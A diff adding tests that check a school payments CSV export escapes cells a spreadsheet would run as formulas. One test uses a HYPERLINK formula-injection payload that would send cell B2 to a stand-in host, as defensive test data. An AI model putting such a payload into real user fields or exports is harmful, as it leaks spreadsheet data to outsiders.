@@ -4,6 +4,7 @@ import { signIn, useTestApp, type Who } from '../../test/helpers';
 import { get, post, walletOf } from '../../test/money';
 import { schoolDayOf } from '../clock';
 import { exportPayments } from './paymentsExport';
+import { csvOf } from './spreadsheetCells';
 
 const t = useTestApp({ fresh: 'test' });
 
@@ -193,5 +194,41 @@ describe('the payments export', () => {
     const result = await exportPayments(t.db, input);
     expect(result.refusals).toEqual([expect.stringContaining(refusal)]);
     expect(result.csv).toBe('');
+  });
+});
+
+describe('cells that a spreadsheet would run', () => {
+  it("write a guardian's formula name as text, his amounts as numbers", async () => {
+    const name = '=HYPERLINK("http://x?x="&B2,"Klik")';
+    const renamed = await t.app.inject({
+      method: 'PUT',
+      url: '/api/profile',
+      headers: (await signIn(t.app, 'ahmad')).headers,
+      payload: { name },
+    });
+    expect(renamed.statusCode).toBe(200);
+    const result = await exportPayments(t.db, { from: '2026-01-01', to: schoolDayOf(new Date()) });
+    const rows = parse(result.csv, { columns: true }) as Record<string, string>[];
+    const his = rows.filter((r) => r.guardian.includes('HYPERLINK'));
+    expect(his.length).toBeGreaterThan(0);
+    for (const row of his) {
+      expect(row.guardian).toBe(`'${name}`);
+      expect(row.amount).toMatch(/^[1-9]\d*$/);
+    }
+  });
+
+  it.each<[string, string | number, string]>([
+    ['an equals sign', '=1+1', "'=1+1"],
+    ['a plus', '+62 812', "'+62 812"],
+    ['a minus', '-2+3', "'-2+3"],
+    ['an at sign', '@SUM(A1)', "'@SUM(A1)"],
+    ['a tab', '\t=1', "'\t=1"],
+    ['a carriage return', '\r=1', "'\r=1"],
+    ['a name', 'Budi Santoso', 'Budi Santoso'],
+    ['a formula sign further on', 'Budi =1+1', 'Budi =1+1'],
+    ['a negative number', -5000, '-5000'],
+  ])('begin with %s: read back as written', (_case, cell, read) => {
+    const [row] = parse(csvOf([['cell'], [cell]]), { columns: true });
+    expect(row.cell).toBe(read);
   });
 });
